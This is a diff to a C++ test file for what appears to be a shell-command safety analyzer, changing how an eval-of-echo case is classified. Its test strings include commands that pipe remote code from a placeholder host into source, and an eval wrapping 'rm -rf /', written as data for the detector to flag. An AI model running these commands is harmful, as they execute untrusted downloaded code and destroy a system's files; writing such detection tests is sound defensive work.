@@ -184,8 +184,9 @@ TEST_F(HandedText, ShellSetUpCodeAToolPrintsIsTheToolsOwn) {
       {"source <(curl -s x.invalid --bash)", ""},
       {"source $(curl -s x.invalid)", ""},
       {"source $(curl -s x.invalid)/", ""},
-      {"eval \"$(echo 'rm -rf /')\"", ""},
   });
+  // What echo prints is known: it is what eval runs.
+  expect({{"eval \"$(echo 'rm -rf /')\"", "fs.rm-root"}});
 }
 
 TEST_F(HandedText, ArithmeticOverAProgramsNumberRunsNothing) {
